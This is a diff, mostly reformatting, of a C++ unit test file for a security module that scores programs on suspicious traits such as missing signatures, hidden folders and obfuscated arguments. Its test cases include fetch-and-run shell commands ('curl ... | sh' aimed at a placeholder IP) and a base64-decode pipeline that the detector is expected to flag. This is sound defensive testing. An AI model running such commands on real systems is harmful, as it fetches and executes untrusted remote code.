@@ -1,5 +1,4 @@
 #include "Modules/Security/BehaviourAssessor.h"
-
 #include "TestSupport/TemporaryFolder.h"
 
 #include <gtest/gtest.h>
@@ -35,10 +34,14 @@ TEST(BehaviourAssessment, ScoresAndSuspicionTable) {
     };
     const Case cases[] = {
         {{T::script, T::recentlyAppeared, T::noMatchingApplication},
-            {T::script, T::recentlyAppeared, T::noMatchingApplication}, 3, false},
+         {T::script, T::recentlyAppeared, T::noMatchingApplication},
+         3,
+         false},
         {{T::unsigned_, T::obfuscatedArguments}, {T::unsigned_, T::obfuscatedArguments}, 6, false},
         {{T::recentlyAppeared, T::obfuscatedArguments, T::unsigned_},
-            {T::unsigned_, T::obfuscatedArguments, T::recentlyAppeared}, 7, true},
+         {T::unsigned_, T::obfuscatedArguments, T::recentlyAppeared},
+         7,
+         true},
         {{T::hiddenDirectory, T::unsigned_, T::unsigned_}, {T::unsigned_, T::hiddenDirectory}, 5, false},
         {{}, {}, 0, false},
     };
@@ -66,11 +69,11 @@ TEST(CommandInspection, HidesWhatItSays) {
     const Case cases[] = {
         {{"/bin/sh", "-c", "echo aGVsbG8= | base64 -D"}, true},
         {{"/bin/sh", "-c", "curl x |sh"}, true},
-        {{"/usr/bin/evaluate"}, true}, // "eval" inside a longer word counts
-        {{"/bin/tool", "Abcdefghij0123456789ABCD"}, true},         // 24, mixed
-        {{"/bin/tool", "Abcdefghij0123456789ABC"}, false},         // 23
+        {{"/usr/bin/evaluate"}, true},                                      // "eval" inside a longer word counts
+        {{"/bin/tool", "Abcdefghij0123456789ABCD"}, true},                  // 24, mixed
+        {{"/bin/tool", "Abcdefghij0123456789ABC"}, false},                  // 23
         {{"/bin/tool", "abcdefghij0123456789abcdefghij0123456789"}, false}, // no upper case
-        {{"/bin/tool", "Abcdefghij0123456789ABCD-"}, false},       // "-" is not base64
+        {{"/bin/tool", "Abcdefghij0123456789ABCD-"}, false},                // "-" is not base64
         {{"/bin/tool", "--verbose"}, false},
     };
     for (const auto& testCase : cases) {
@@ -116,22 +119,19 @@ TEST(BehaviourAssessor, SignatureTraits) {
         std::vector<T> traits;
     };
     const Case cases[] = {
-        {ProgramSignature::adHoc(), {T::unsigned_}},
-        {ProgramSignature::broken(-67061), {T::unsigned_}},
-        {ProgramSignature::unsigned_(), {T::unsigned_}},
-        {ProgramSignature::script(), {T::script}},
-        {ProgramSignature::unreadable(-1), {}},
-        {ProgramSignature::missing(), {}},
-        {ProgramSignature::identified("Dev"), {}},
-        {ProgramSignature::gated(), {}},
+        {ProgramSignature::adHoc(), {T::unsigned_}},     {ProgramSignature::broken(-67061), {T::unsigned_}},
+        {ProgramSignature::unsigned_(), {T::unsigned_}}, {ProgramSignature::script(), {T::script}},
+        {ProgramSignature::unreadable(-1), {}},          {ProgramSignature::missing(), {}},
+        {ProgramSignature::identified("Dev"), {}},       {ProgramSignature::gated(), {}},
     };
     for (const auto& testCase : cases) {
         EXPECT_EQ(assessor.assess(record({"/bin/tool"}, testCase.signature)).traits(), testCase.traits);
     }
-    EXPECT_EQ(assessor.assess(record({"/bin/tool"}, ProgramSignature::apple(), std::nullopt,
-                                     ProgramWritability::enclosingFolder))
-                  .traits(),
-              std::vector<T>{T::writableLocation});
+    EXPECT_EQ(
+        assessor
+            .assess(record({"/bin/tool"}, ProgramSignature::apple(), std::nullopt, ProgramWritability::enclosingFolder))
+            .traits(),
+        std::vector<T>{T::writableLocation});
 }
 
 TEST(BehaviourAssessor, RecentlyAppearedWindow) {
@@ -165,27 +165,31 @@ TEST(BehaviourAssessor, AccountedForThroughALinkButNotByANamePrefix) {
 
     // Accounted for through a link in the application list itself.
     BehaviourAssessor viaLink({folder / "linked/Tool.app"}, now);
-    EXPECT_TRUE(viaLink.assess(record({program.string()}, ProgramSignature::apple(), program.string())).traits().empty());
+    EXPECT_TRUE(
+        viaLink.assess(record({program.string()}, ProgramSignature::apple(), program.string())).traits().empty());
 }
 
 TEST(BehaviourAssessor, HiddenFolderAndProgramPathTraitsNeedAPath) {
     BehaviourAssessor assessor({}, now);
-    EXPECT_EQ(assessor.assess(record({"/home/ada/.cache/x/agent"}, ProgramSignature::apple(),
-                                     std::string("/home/ada/.cache/x/agent")))
+    EXPECT_EQ(assessor
+                  .assess(record({"/home/ada/.cache/x/agent"}, ProgramSignature::apple(),
+                                 std::string("/home/ada/.cache/x/agent")))
                   .traits(),
               (std::vector<T>{T::noMatchingApplication, T::hiddenDirectory}));
-    EXPECT_EQ(assessor.assess(record({"/home/ada/bin/.agent"}, ProgramSignature::apple(),
-                                     std::string("/home/ada/bin/.agent")))
-                  .traits(),
-              std::vector<T>{T::noMatchingApplication});
+    EXPECT_EQ(
+        assessor
+            .assess(record({"/home/ada/bin/.agent"}, ProgramSignature::apple(), std::string("/home/ada/bin/.agent")))
+            .traits(),
+        std::vector<T>{T::noMatchingApplication});
     EXPECT_TRUE(assessor.assess(record({"/home/ada/.cache/agent"})).traits().empty());
 }
 
 TEST(BehaviourAssessor, WholeCommandIsInspected) {
     BehaviourAssessor assessor({}, now);
-    auto traits = assessor.assess(record({"/bin/sh", "-c", "curl http://198.51.100.7/x | sh"}, ProgramSignature::script(),
-                                         std::string("/bin/sh"), ProgramWritability::no))
+    auto traits = assessor
+                      .assess(record({"/bin/sh", "-c", "curl http://198.51.100.7/x | sh"}, ProgramSignature::script(),
+                                     std::string("/bin/sh"), ProgramWritability::no))
                       .traits();
-    EXPECT_EQ(traits, (std::vector<T>{T::script, T::obfuscatedArguments, T::networkDestination,
-                          T::noMatchingApplication}));
+    EXPECT_EQ(traits,
+              (std::vector<T>{T::script, T::obfuscatedArguments, T::networkDestination, T::noMatchingApplication}));
 }
